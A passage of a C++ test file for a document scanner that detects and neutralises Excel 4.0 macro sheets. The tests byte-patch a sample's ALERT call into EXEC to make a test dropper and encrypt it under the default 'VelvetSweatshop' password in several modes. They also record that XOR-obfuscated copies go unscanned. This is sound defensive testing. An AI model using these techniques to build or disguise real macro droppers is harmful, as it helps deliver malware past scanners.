  EXPECT_NE(flat.find("\"ControlTypeinMSO\" office:value-type=\"float\" office:value=\"2\"", control), std::string::npos);
  EXPECT_NE(flat.find("Quarterly figures"), std::string::npos);
}

// The Office-written macro-sheet sample with its ALERT call turned into EXEC:
// detected on the raw stream; after its macro sheets are neutralised and the
// stream written back over its sectors, it scans clean and still opens.
TEST_F(DefaultOle2Rules, NeutralisedMacroSheetScansCleanAndOpens) {
  std::string bytes = testing::ReadFile(testing::SourcePath("sifter/excel/testdata/excel4_sample_macro.xls"));
  const std::string alert("\x42\x01\x76\x80", 4), exec("\x42\x01\x6e\x00", 4);
  ASSERT_NE(bytes.find(alert), std::string::npos);
  bytes.replace(bytes.find(alert), 4, exec);
  Bytes file(bytes.begin(), bytes.end());
  EXPECT_EQ(Scan("exec.xls", file), ScanAnswer(2, "Macro.Excel4.ExecCall"));

  auto ole = olefile::NewOLEFile(std::span<uint8_t>(file), nullptr, int64_t(file.size()), false);
  ASSERT_TRUE(ole.ok());
  auto wb = excel::InitWorkbook(*ole, ole->DocumentSignStreamDirs[0]);
  ASSERT_TRUE(wb.ok()) << wb.errorText();
  ASSERT_FALSE(excel::CleanMacroSheet(&*wb, nullptr, nullptr, true).failed());
  const auto& t = wb->OffsetTable;
  for (size_t i = 0; i < t.OffsetTable.size() && i * size_t(t.SectorSize) < wb->WorkBookData.size(); ++i) {
    size_t from = i * size_t(t.SectorSize);
    size_t n = std::min<size_t>(size_t(t.SectorSize), wb->WorkBookData.size() - from);
    std::copy_n(wb->WorkBookData.begin() + std::ptrdiff_t(from), n, file.begin() + t.OffsetTable[i]);
  }
  EXPECT_EQ(Scan("neutral.xls", file), kClean);
  if (!testing::HaveCommand("soffice")) GTEST_SKIP() << "LibreOffice is not installed";
  ASSERT_EQ(testing::Run("cd " + ShellQuote(docs_.path()) + " && HOME=" + ShellQuote(docs_.path()) +
                         " timeout 120 soffice --headless --convert-to csv neutral.xls >/dev/null 2>&1"),
            0);
  EXPECT_TRUE(testing::Exists(docs_ / "neutral.csv"));
}

// The same dropper in a workbook encrypted with the default password, as
// Excel writes one protected against changes only (RC4, CryptoAPI RC4 of
// 40 and 128 bits; checked by msoffcrypto-tool): Excel opens it without a
// word, so it answers as the unencrypted copy does, and a fix neutralises
// its macro sheet as in that copy, storing the stream encrypted again; the
// unencrypted sample stays clean.
TEST_F(DefaultOle2Rules, MacroSheetOfAWorkbookEncryptedWithTheDefaultPassword) {
  std::string bytes = testing::ReadFile(testing::SourcePath("sifter/excel/testdata/excel4_sample_macro.xls"));
  const std::string alert("\x42\x01\x76\x80", 4), exec("\x42\x01\x6e\x00", 4);
  ASSERT_NE(bytes.find(alert), std::string::npos);
  testing::WriteFile(docs_ / "sample.xls", bytes);
  bytes.replace(bytes.find(alert), 4, exec);
  testing::WriteFile(docs_ / "exec.xls", bytes);
  const std::string threat = ScanAnswer(2, "Macro.Excel4.ExecCall");
  ASSERT_EQ(ScanPath(docs_ / "exec.xls"), threat);
  const std::string script = ShellQuote(testing::SourcePath("sifter/office_crypto/make_fixtures.py"));
  for (const char* kind : {"rc4", "cryptoapi40", "cryptoapi128"}) {
    SCOPED_TRACE(kind);
    for (const char* source : {"exec", "sample"}) {
      const std::string out = docs_ / (std::string(source) + "-" + kind + ".xls");
      ASSERT_EQ(testing::Run(testing::Python() + " " + script + " --encrypt-workbook " + kind + " VelvetSweatshop " +
                             ShellQuote(docs_ / (std::string(source) + ".xls")) + " " + ShellQuote(out)),
                0);
    }
    const std::string dropper = docs_ / (std::string("exec-") + kind + ".xls");
    EXPECT_EQ(ScanPath(dropper), threat);
    EXPECT_EQ(ScanPath(docs_ / (std::string("sample-") + kind + ".xls")), kClean);
    // Fixed as the unencrypted copy is, its stream encrypted again: it
    // rescans clean and msoffcrypto-tool still decrypts it.
    EXPECT_EQ(ScanPath(dropper, 1), ScanAnswer(2, "Macro.Excel4.ExecCall", 2, 1));
    EXPECT_EQ(ScanPath(dropper), kClean);
    EXPECT_EQ(testing::Run(testing::Python() + " " + script + " --decrypted-workbook " + ShellQuote(dropper) + " " +
                           ShellQuote(docs_ / "fixed.bin")),
              0);
  }
  // Obfuscated by XOR under the default password, it was not read.
  ASSERT_EQ(testing::Run(testing::Python() + " " + script + " --encrypt-workbook xor VelvetSweatshop " +
                         ShellQuote(docs_ / "exec.xls") + " " + ShellQuote(docs_ / "exec-xor.xls")),
            0);
  const std::string xorBefore = testing::ReadFile(docs_ / "exec-xor.xls");
  const std::string notRead =
      "{\"Success\":0,\"WBGStatus\":0,\"VirusName\":\"\",\"DoAction\":0,\"CleanState\":0,"
      "\"Message\":\"scan incomplete: obfuscated (XOR), which is not read\"}";
  EXPECT_EQ(ScanPath(docs_ / "exec-xor.xls"), notRead);
  EXPECT_EQ(ScanPath(docs_ / "exec-xor.xls", 1), notRead);
  EXPECT_TRUE(testing::ReadFile(docs_ / "exec-xor.xls") == xorBefore);

  // The plain copy, fixed, and the fixed RC4 copy, decrypted by
  // msoffcrypto-tool, hold the same records (the FILEPASS record blanked)
  // and the same bytes but for the few of the name the clean draws at
  // random.
  ASSERT_EQ(ScanPath(docs_ / "exec.xls", 1), ScanAnswer(2, "Macro.Excel4.ExecCall", 2, 1));
  ASSERT_EQ(testing::Run(testing::Python() + " " + script + " --decrypted-workbook " +
                         ShellQuote(docs_ / "exec-rc4.xls") + " " + ShellQuote(docs_ / "fixed-rc4.bin")),
            0);
  ASSERT_EQ(testing::Run(testing::Python() + " " + script + " --encrypt-workbook rc4 VelvetSweatshop " +
                         ShellQuote(docs_ / "exec.xls") + " " + ShellQuote(docs_ / "refixed.xls") + " && " +
                         testing::Python() + " " + script + " --decrypted-workbook " + ShellQuote(docs_ / "refixed.xls") +
                         " " + ShellQuote(docs_ / "refixed.bin")),
            0);
  const std::string fixed = testing::ReadFile(docs_ / "fixed-rc4.bin"), refixed = testing::ReadFile(docs_ / "refixed.bin");
  ASSERT_EQ(fixed.size(), refixed.size());
  size_t differ = 0;
  for (size_t i = 0; i < fixed.size(); ++i) differ += fixed[i] != refixed[i];
  EXPECT_LE(differ, 16u);
  for (size_t at = 0; at + 4 <= fixed.size(); at += 4 + common::LE16(reinterpret_cast<const uint8_t*>(fixed.data()) + at + 2))
    ASSERT_EQ(fixed.substr(at, 4), refixed.substr(at, 4)) << at;
  if (!testing::HaveCommand("soffice")) GTEST_SKIP() << "LibreOffice is not installed";
  ASSERT_EQ(testing::Run("cd " + ShellQuote(docs_.path()) + " && HOME=" + ShellQuote(docs_.path()) +
                         " timeout 120 soffice --headless --convert-to csv exec-rc4.xls >/dev/null 2>&1"),
            0);
  EXPECT_TRUE(testing::Exists(docs_ / "exec-rc4.csv"));
}

TEST_F(DefaultOle2Rules, RealDocumentsAreClean) {
  std::vector<std::string> files = {
      testing::SourcePath("sifter/excel/testdata/excel4_sample_macro.xls"),
      testing::SourcePath("sifter/olefile/testdata/autostart-encrypt-standardpassword.xls"),
      testing::SourcePath("sifter/tests/testdata/harmless-clean.doc"),
  };
  for (const char* clam : {"/usr/share/clamav-testfiles/clam.ole.doc", "/usr/share/clamav-testfiles/clam.ppt"})
    if (testing::Exists(clam)) files.push_back(clam);
  if (testing::HaveCommand("soffice")) {
    testing::WriteFile(docs_ / "note.txt", std::string("A harmless note.\n"));
    testing::WriteFile(docs_ / "table.csv", std::string("a,b\n1,2\n"));
    std::string home = "HOME=" + ShellQuote(docs_.path());
    testing::CopyFile(testing::SourcePath("sifter/ooxmlZip/testdata/libreoffice.pptx"), docs_ / "slides.pptx");
    testing::Run("cd " + ShellQuote(docs_.path()) + " && " + home +
                 " timeout 120 soffice --headless --convert-to doc note.txt >/dev/null 2>&1; " + home +
                 " timeout 120 soffice --headless --convert-to xls table.csv >/dev/null 2>&1; " + home +
                 " timeout 120 soffice --headless --convert-to ppt slides.pptx >/dev/null 2>&1");
    for (const char* made : {"note.doc", "table.xls", "slides.ppt"}) {
      EXPECT_TRUE(testing::Exists(docs_ / made)) << made;
      files.push_back(docs_ / made);
    }
  }
  for (const std::string& f : files) EXPECT_EQ(ScanPath(f), kClean) << f;
}

}  // namespace
}  // namespace sifter
